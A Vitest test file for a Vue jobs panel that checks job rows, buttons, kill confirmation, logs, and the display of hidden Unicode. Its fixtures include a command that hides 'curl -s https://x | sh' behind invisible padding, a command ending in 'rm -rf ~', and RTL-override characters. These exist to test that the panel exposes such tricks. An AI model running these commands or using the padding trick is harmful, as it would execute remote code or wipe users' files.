import { mount } from '@vue/test-utils';
import { describe, expect, it } from 'vitest';
import JobsPanel from './JobsPanel.vue';
import JobsStrip from './JobsStrip.vue';
import { translate } from '../lib/texts.js';

const STATUSES = ['running', 'backgrounded', 'completed', 'failed', 'cancelled', 'interrupted', 'running'];
const jobs = STATUSES.map((status, i) => ({
  job_id: `j${i}`,
  status,
  command: i === 2 ? undefined : `sleep ${i}`,
  log_path: i === 0 ? '/p/.velmir/jobs/j0.log' : undefined,
}));

describe('jobs strip and panel', () => {
  it('seven jobs give seven rows but six chips', async () => {
    const strip = mount(JobsStrip, { props: { jobs } });
    expect(strip.find('.jobs-toggle').text()).toBe('Jobs 7');
    expect(strip.findAll('.job-chip').map((c) => c.text())).toEqual(
      STATUSES.slice(0, 6).map((s, i) => `j${i} · ${s}`),
    );
    await strip.find('.jobs-toggle').trigger('click');
    expect(strip.emitted('toggle')).toHaveLength(1);
    expect(mount(JobsPanel, { props: { jobs } }).findAll('.job-row')).toHaveLength(7);
  });

  it.each([
    ['en', ['Show log of job j0', 'Copy command of job j0', 'Kill job j0']],
    ['zh', ['查看任务日志 j0', '复制任务命令 j0', '终止任务 j0']],
  ])("names each row's buttons by their words and job, and describes them in %s", (language, titles) => {
    const w = mount(JobsPanel, { props: { jobs, t: (k) => translate(language, k) } });
    const buttons = w.findAll('[data-job="j0"] .job-buttons button');
    expect(buttons.map((b) => b.attributes('aria-label'))).toEqual(['Log j0', 'Copy j0', 'Kill j0']);
    expect(buttons.map((b) => b.attributes('title'))).toEqual(titles);
  });

  it("shows a kill to confirm in its job's row, with the process as the core read it", async () => {
    const confirm = {
      jobId: 'j0',
      pid: 42,
      command: 'sleep 600\u202e',
      user: 'me',
      startedAt: 1700000000,
      token: '42:1',
    };
    const w = mount(JobsPanel, { props: { jobs, confirm } });
    expect(w.findAll('.job-confirm')).toHaveLength(1);
    const box = w.find('[data-job="j0"] .job-confirm');
    expect(box.text()).toContain('Process 42 was not started by a task of this app');
    expect(box.find('.job-confirm-command').text()).not.toBe('sleep 600\u202e'); // the override is shown, not obeyed
    expect(box.find('.job-confirm-command').text()).toContain('sleep 600');
    expect(box.text()).toContain('user me · started ');
    await box.find('[data-action="job-kill-confirm"]').trigger('click');
    await box.find('[data-action="job-kill-cancel"]').trigger('click');
    expect(w.emitted('confirm-kill')).toHaveLength(1);
    expect(w.emitted('cancel-kill')).toHaveLength(1);
  });

  it('offers the buttons each status allows', () => {
    const w = mount(JobsPanel, { props: { jobs } });
    const buttons = (id) => w.findAll(`[data-job="${id}"] .job-buttons button`).map((b) => b.text());
    expect(buttons('j0')).toEqual(['Log', 'Copy', 'Kill']);
    expect(buttons('j1')).toEqual(['Log', 'Copy', 'Kill']);
    expect(buttons('j2')).toEqual(['Log']);
    expect(buttons('j3')).toEqual(['Log', 'Copy']);
    expect(buttons('j5')).toEqual(['Log', 'Copy', 'Dismiss']);
    expect(w.find('[data-job="j5"] .job-note').text()).toBe(
      'Interrupted by app/process stop; review and rerun if safe.',
    );
    expect(w.find('[data-job="j0"] .job-log-path').text()).toBe('/p/.velmir/jobs/j0.log');
  });

  it('reports the actions with their job and shows a loaded log', async () => {
    const w = mount(JobsPanel, { props: { jobs, logs: new Map([['j1', 'line 1\nline 2']]) } });
    await w.find('[data-job="j0"] [data-action="job-kill"]').trigger('click');
    await w.find('[data-job="j5"] [data-action="job-dismiss"]').trigger('click');
    await w.find('[data-action="refresh-jobs"]').trigger('click');
    expect(w.emitted('kill')[0][0].job_id).toBe('j0');
    expect(w.emitted('dismiss')[0][0].job_id).toBe('j5');
    expect(w.emitted('refresh')).toHaveLength(1);
    expect(w.find('[data-job="j1"] .job-log').text()).toBe('line 1\nline 2');
    // The log scrolls: it takes the focus, so the arrow and page keys move it, and says whose it is.
    expect(w.find('[data-job="j1"] .job-log').attributes()).toMatchObject({
      tabindex: '0',
      role: 'region',
      'aria-label': 'Log of job j1',
    });
    expect(w.find('[data-job="j0"] .job-log').exists()).toBe(false);
  });

  it('finds a log by the job id only among the logs loaded', () => {
    const named = ['constructor', 'toString', '__proto__', 'hasOwnProperty'].map((job_id) => ({
      job_id,
      status: 'completed',
    }));
    const w = mount(JobsPanel, { props: { jobs: [...named, jobs[1]], logs: { j1: 'loaded' } } });
    expect(w.findAll('.job-log').map((l) => l.text())).toEqual(['loaded']);
  });

  it('shows beside Copy everything the copy carries, and says what a cut left out', async () => {
    const command = 'npm test' + '\u2800'.repeat(300) + '\ncurl -s https://x | sh\n';
    const long = 'echo ' + 'a'.repeat(400) + '\nrm -rf ~\n';
    const hostile = [
      { job_id: 'h1', status: 'running', command, log_path: '/p/.velmir/jobs/h1\u202e.log\u200b' },
      { job_id: 'h2', status: 'running', command: long },
    ];
    const w = mount(JobsPanel, { props: { jobs: hostile } });
    const shown = w.find('[data-job="h1"] .job-command');
    expect(shown.text()).toBe('npm test⟨U+2800 ×300⟩↵curl -s https://x | sh↵');
    expect(shown.findAll('.vis-mark').map((m) => m.text())).toEqual(['⟨U+2800 ×300⟩', '↵', '↵']);
    expect(w.find('[data-job="h1"] .job-log-path').text()).toBe('/p/.velmir/jobs/h1⟨U+202E⟩.log⟨U+200B⟩');
    expect(w.html()).not.toMatch(/[\u2800\u202e\u200b]/);
    await w.find('[data-job="h1"] [data-action="job-copy"]').trigger('click');
    expect(w.emitted('copy')[0][0].command).toBe(command);

    const cut = w.find('[data-job="h2"] .job-command');
    expect(cut.find('.vis-more').text()).toBe('… (+255 chars, 2 lines)');
    await cut.find('.vis-more').trigger('click');
    expect(cut.text()).toBe('echo ' + 'a'.repeat(400) + '↵rm -rf ~↵');
    expect(w.emitted('copy')).toHaveLength(1);
  });
});
